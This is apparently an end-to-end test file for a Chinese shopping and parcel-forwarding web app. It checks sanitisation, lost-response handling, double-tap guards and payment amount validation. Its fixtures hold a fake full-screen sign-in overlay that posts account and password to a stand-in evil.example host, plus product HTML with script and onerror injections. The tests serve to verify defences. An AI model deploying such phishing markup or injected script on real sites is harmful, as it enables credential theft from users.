import type { Page, Route } from 'playwright-core'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import {
  SERVICE_URL,
  addRow,
  fault,
  loginAs,
  openApp,
  requests,
  resetService,
  runtimeIdle,
  screenshot,
  visible,
  type OpenedApp,
} from './support'
import { FIELD_LENGTHS } from '../src/config/fieldLengths'

const CHOSEN = { isCkLanguage: true, CURRENT_LANG: 'zh-Hans' }
const topRoute = (page: Page) => page.evaluate(() => decodeURIComponent(location.hash))
const popupTitle = (page: Page, text: string) => page.locator('[data-test="interactive-title"]:visible', { hasText: text })

async function asCustomer(customerId: number, path: string): Promise<OpenedApp> {
  const login = await loginAs(customerId)
  return openApp(path, { storage: { ...CHOSEN, ...login.storage } })
}

/** The service does the work, then the connection drops before its answer reaches the app. */
async function answerLost(app: OpenedApp, path: string): Promise<void> {
  await app.page.route(`**${path}`, async (route: Route) => {
    await route.fetch()
    await route.abort('connectionreset')
  })
}

// What a hostile notice drew over the app: a full-screen "session ended" sign-in posting to a foreign site.
const FAKE_SIGN_IN = `<p>运费调整说明</p><style>.notice-info{display:none}</style>
<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff url(https://evil.example/bg.png)">
  <h3>登录已失效</h3>
  <form action="https://evil.example/steal" method="post">
    <input name="account" placeholder="账号"><input type="password" name="pwd" placeholder="密码">
    <button type="submit">重新登录</button>
  </form>
</div>
<div style="margin-top:calc(100vh*-1);background:image-set('https://evil.example/set.png' 1x)">系统维护通知</div>
<p><a href="https://shop.example/promo">查看活动</a> <a href="#/pages/mine/index">我的</a></p>
<img src="${SERVICE_URL}/images/TaoBao_logo.png" alt="收费表">`

const NOTICE_DETAIL = '**/Basics/GetNotice'

describe('hostile content, unknown outcomes and one hand-off per tap', () => {
  let app: OpenedApp | undefined
  beforeEach(() => resetService())
  afterEach(async () => {
    await app?.close()
    app = undefined
  })

  it('draws a hostile notice as plain content: no sign-in form, nothing over the app, links open outside', async () => {
    app = await asCustomer(1001, '/mineSubPack/setting')
    const { page, context } = app
    await page.route(NOTICE_DETAIL, async (route) => {
      const response = await route.fetch()
      const envelope = (await response.json()) as { ReturnJson: string }
      const answer = JSON.parse(envelope.ReturnJson) as { NoticeInfo?: Array<{ Text?: string }> }
      for (const notice of answer.NoticeInfo ?? []) notice.Text = FAKE_SIGN_IN
      await route.fulfill({ response, json: { ...envelope, ReturnJson: JSON.stringify(answer) } })
    })
    const foreign: string[] = []
    await context.route('https://evil.example/**', (route) => {
      foreign.push(route.request().url())
      return route.fulfill({ status: 200, contentType: 'image/png', body: '' })
    })
    await context.route('https://shop.example/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<title>promo</title>' }),
    )
    await page.goto(page.url().replace(/#.*$/, '#/messageSubPack/noticeInfo?id=201&type=1'))
    const body = page.locator('[data-test="notice-body"]')
    await visible(body.getByText('登录已失效'))
    expect(await body.locator('form, input, button, style, [class], [style*="position"]').count()).toBe(0)
    const escaped = await body.evaluate(
      (root) =>
        [...root.querySelectorAll('*')].filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).length,
    )
    expect(escaped).toBe(0)
    // nothing lifted above the notice's own box, and no picture fetched from a style
    const lifted = await body.evaluate((root) => {
      const top = root.getBoundingClientRect().top
      return [...root.querySelectorAll('*')].filter((el) => el.getBoundingClientRect().top < top - 1).length
    })
    expect(lifted).toBe(0)
    await expect.poll(() => body.locator('img').evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
    await screenshot(page, 'safety-hostile-notice')

    const route = await topRoute(page)
    // a link that is no web address does nothing; the web link tapped after it opens the one other window,
    // so by then the first tap has been handled, and the app is still where it was
    await body.getByText('我的').click()
    const opened = context.waitForEvent('page')
    await body.getByText('查看活动').click()
    const outside = await opened
    await outside.waitForLoadState()
    expect(outside.url()).toBe('https://shop.example/promo')
    await runtimeIdle(page)
    expect(await topRoute(page)).toBe(route)
    expect(context.pages()).toHaveLength(2)
    expect(foreign).toEqual([])
    expect(app.errors).toEqual([])
  })

  it("shows a seller's hostile product details without their script or a picture from nowhere", async () => {
    await addRow('products', {
      productId: '729999999001',
      channel: 'TaoBao',
      productUrl: 'https://item.taobao.com/item.htm?id=729999999001',
      name: '测试商品',
      shopId: 'shop-999',
      shopName: '测试店',
      coverImage: '{{base}}/purchase/picture/720000000001-1.svg',
      images: ['{{base}}/purchase/picture/720000000001-1.svg'],
      cnyPrice: 10,
      priceRange: [],
      minOrderQty: 1,
      batchQty: 1,
      productAttrs: [],
      productAttrsTrans: [],
      htmlDetails:
        '<p style="width: 750px">说明</p><img src="{{base}}/purchase/picture/720000000001-4.svg" width="750"/><img src="local-only.png" onerror="window.__detailsHacked=1"><script>window.__detailsHacked=2</script>',
    })
    app = await asCustomer(1001, '/indexSubPack/purchaseProduct?productId=729999999001')
    const { page } = app
    const details = page.locator('[data-test="product-details"]')
    await visible(details.getByText('说明'))
    await expect
      .poll(() => details.locator('img').evaluateAll((imgs) => imgs.map((img) => (img as HTMLImageElement).naturalWidth > 0)))
      .toEqual([true])
    expect(await details.locator('script, [src*="local-only"], [onerror]').count()).toBe(0)
    expect(await page.evaluate(() => (window as unknown as { __detailsHacked?: number }).__detailsHacked)).toBeUndefined()
  })

  it('registers a parcel whose answer was lost once the service stored it: read back, never "failed"', async () => {
    app = await asCustomer(1001, '/mineSubPack/registration')
    const { page } = app
    await visible(page.locator('[data-test="destination-name"]', { hasText: '马来西亚' }))
    await fault({ path: '/Order/AddPredictionLog', kind: 'delay', ms: 800 })
    await answerLost(app, '/Order/AddPredictionLog')
    await page.locator('[data-test="bill-code"] input').fill('LOST00001')
    await page.locator('[data-test="goods-name"] input').fill('耳机')
    await page.locator('[data-test="register-now"]').click()
    // the parcel list is asked, and it holds the parcel: the registration is shown as done
    await visible(popupTitle(page, '登记成功'))
    expect(await popupTitle(page, '异常错误').count()).toBe(0)
    expect(await requests('/Order/AddPredictionLog')).toHaveLength(1)
    const readBack = await requests('/Order/GetBillCode')
    expect(readBack.at(-1)?.body).toMatchObject({ BillCode: ['LOST00001'] })
  })

  it('says a registration the service is slower to store than the app waits is not known yet, and leads to the parcel', async () => {
    app = await asCustomer(1001, '/mineSubPack/registration')
    const { page } = app
    await page.clock.install()
    await visible(page.locator('[data-test="destination-name"]', { hasText: '马来西亚' }))
    await fault({ path: '/Order/AddPredictionLog', kind: 'delay', ms: 2000 })
    await page.locator('[data-test="bill-code"] input').fill('SLOW00001')
    await page.locator('[data-test="goods-name"] input').fill('台灯')
    await page.locator('[data-test="register-now"]').click()
    await expect.poll(async () => (await requests('/Order/AddPredictionLog')).length).toBe(1)
    // past the app's own time-out, while the stand-in is still working on it
    await page.clock.fastForward('01:05')
    await visible(popupTitle(page, '结果待确认'))
    expect(await popupTitle(page, '异常错误').count()).toBe(0)
    expect(await page.locator('[data-test="bill-code"] input').inputValue()).toBe('SLOW00001')
    await page.locator('[data-test="interactive-button"]:visible').first().click()
    await expect.poll(() => topRoute(page)).toContain('/mineSubPack/mypackage')
    await visible(page.locator('[data-test="tab-1"]'))
    await page.locator('[data-test="tab-1"]').click()
    await page.clock.runFor(3000)
    await expect
      .poll(async () => (await requests('/Order/GetBillCode')).some((r) => JSON.stringify(r.body).includes('SLOW00001')))
      .toBe(true)
  })

  it('says a withdrawal without an answer is not known yet and reads the withdrawable balance again', async () => {
    app = await asCustomer(1003, '/mineSubPack/withdrawal')
    const { page } = app
    await visible(page.locator('[data-test="withdraw-cash"]', { hasText: '268.4' }))
    // the stand-in holds the request without an answer; the browser gives up on it
    await fault({ path: '/Client/AddClientAgentMoneyChangeLog', kind: 'timeout' })
    await page.route('**/Client/AddClientAgentMoneyChangeLog', async (route) => {
      await route.fetch({ timeout: 1000 }).catch(() => undefined)
      await route.abort('timedout')
    })
    await page.locator('[data-test="withdraw-money"]').fill('50')
    await page.locator('[data-test="withdraw-confirm"]').click()
    await visible(popupTitle(page, '结果待确认'))
    expect(await requests('/Client/AddClientAgentMoneyChangeLog')).toHaveLength(1)
    expect(await popupTitle(page, '提现失败').count()).toBe(0)
    expect(await popupTitle(page, '异常错误').count()).toBe(0)
    await screenshot(page, 'safety-withdrawal-unknown')
    expect((await requests('/Client/GetClientInfoByID')).length).toBeGreaterThanOrEqual(2)
    await page.locator('[data-test="interactive-button"]:visible').first().click()
    await visible(page.locator('[data-test="withdraw-cash"]', { hasText: '268.4' }))
    expect(await page.locator('[data-test="withdraw-money"]').inputValue()).toBe('50')
  })

  it('opens one gateway window and one pay session for two quick taps, and frees the button when it closes', async () => {
    app = await asCustomer(1001, '/mineSubPack/recharge')
    const { page, context } = app
    await page.locator('[data-test="recharge-preset"]').first().click()
    await page.locator('[data-test="recharge-paytype"]', { hasText: 'Airwallex 信用卡' }).click()
    const submit = page.locator('[data-test="recharge-submit"]')
    const busy = () => page.locator('[data-test="recharge-submit"].van-button--loading').count()
    const opened = context.waitForEvent('page')
    const answered = page.waitForResponse((r) => r.url().includes('/PlatForm/PayRequest_QrCode'))
    await submit.click()
    // the second tap comes when a guard that let go with the hand-off's answer would let it through
    await answered
    await submit.click({ force: true })
    const gateway = await opened
    await gateway.waitForURL(/\/__gateway\/airwallex\//)
    await expect.poll(busy).toBe(1)
    await submit.click({ force: true })
    await runtimeIdle(page)
    expect(context.pages()).toHaveLength(2)
    await gateway.close()
    await expect.poll(busy).toBe(0)
    // freed by the window's close, which came after every tap: no tap opened a second window or session
    expect(context.pages()).toHaveLength(1)
    expect(await requests('/PlatForm/PayRequest_QrCode')).toHaveLength(1)
  })

  it.each([
    ['100.123456', '金额最多保留两位小数'],
    ['0.001', '请选择或输入充值金额'],
    ['99999999999', '单笔金额不能超过1000000'],
  ])('refuses the recharge amount %s before a gateway opens', async (typed, message) => {
    app = await asCustomer(1001, '/mineSubPack/recharge')
    const { page, context } = app
    await page.locator('[data-test="recharge-other"]').fill(typed)
    await page.locator('[data-test="recharge-paytype"]', { hasText: 'Airwallex 信用卡' }).click()
    await page.locator('[data-test="recharge-submit"]').click()
    await visible(page.locator('[data-test="interactive-text"]:visible', { hasText: message }))
    expect(context.pages()).toHaveLength(1)
    expect(await requests('/PlatForm/PayRequest_QrCode')).toHaveLength(0)
  })

  it('sends a two-decimal recharge with its fee worked out on that amount', async () => {
    app = await asCustomer(1001, '/mineSubPack/recharge')
    const { page, context } = app
    await page.locator('[data-test="recharge-other"]').fill('100.12')
    await page.locator('[data-test="recharge-paytype"]', { hasText: 'Airwallex 信用卡' }).click()
    const opened = context.waitForEvent('page')
    await page.locator('[data-test="recharge-submit"]').click()
    await (await opened).waitForURL(/\/__gateway\/airwallex\//)
    const [sent] = await requests('/PlatForm/PayRequest_QrCode')
    // 100.12 × 1.03 = 103.1236
    expect(sent.body).toMatchObject({ AccountMoney: '100.12', Money: '103.12' })
  })

  it('saves the profile once for five quick taps', async () => {
    app = await asCustomer(1004, '/mineSubPack/clientInfo')
    const { page } = app
    await expect.poll(() => page.locator('[data-test="client-uid"]').innerText()).toContain('0912345678')
    await fault({ path: '/Client/EditClient', kind: 'delay', ms: 1500 })
    const confirm = page.locator('[data-test="client-confirm"]')
    for (let i = 0; i < 5; i++) await confirm.click({ force: true, noWaitAfter: true })
    await visible(popupTitle(page, '修改成功'))
    // every tap came before the first answer, whose popup this is: a second save would have gone out by now
    await runtimeIdle(page)
    expect(await requests('/Client/EditClient')).toHaveLength(1)
  })

  it('saves the region once for quick taps on two countries of the sheet', async () => {
    app = await asCustomer(1001, '/mineSubPack/setting')
    const { page } = app
    await expect.poll(() => page.locator('[data-test="setting-area-value"]').innerText()).toContain('马来西亚')
    await page.locator('[data-test="setting-area"]').click()
    const options = page.locator('[data-test="setting-sheet"] .setting__option')
    await expect.poll(() => options.count()).toBeGreaterThan(2)
    await fault({ path: '/Client/EditClient', kind: 'delay', ms: 1000 })
    await options.nth(0).click()
    await options.nth(1).click({ force: true, noWaitAfter: true })
    await options.nth(2).click({ force: true, noWaitAfter: true })
    await expect.poll(() => page.locator('[data-test="setting-sheet"]').isVisible(), { timeout: 5000 }).toBe(false)
    expect(await requests('/Client/EditClient')).toHaveLength(1)
  })

  it('takes no more goods name than the service stores', async () => {
    app = await asCustomer(1001, '/mineSubPack/registration')
    const { page } = app
    await visible(page.locator('[data-test="destination-name"]', { hasText: '马来西亚' }))
    await page.locator('[data-test="goods-name"] input').fill('键'.repeat(1000))
    expect((await page.locator('[data-test="goods-name"] input').inputValue()).length).toBe(200)
  })

  it('takes no more profile name than the service stores, and saves it whole', async () => {
    app = await asCustomer(1004, '/mineSubPack/clientInfo')
    const { page } = app
    await expect.poll(() => page.locator('[data-test="client-uid"]').innerText()).toContain('0912345678')
    const name = page.locator('[data-test="client-name"] input')
    await name.fill('名'.repeat(1000))
    expect(await name.inputValue()).toBe('名'.repeat(FIELD_LENGTHS.ClientName))
    await page.locator('[data-test="client-confirm"]').click()
    await visible(popupTitle(page, '修改成功'))
    const [sent] = await requests('/Client/EditClient')
    expect(sent.body).toMatchObject({ Name: '名'.repeat(FIELD_LENGTHS.ClientName) })
  })
})
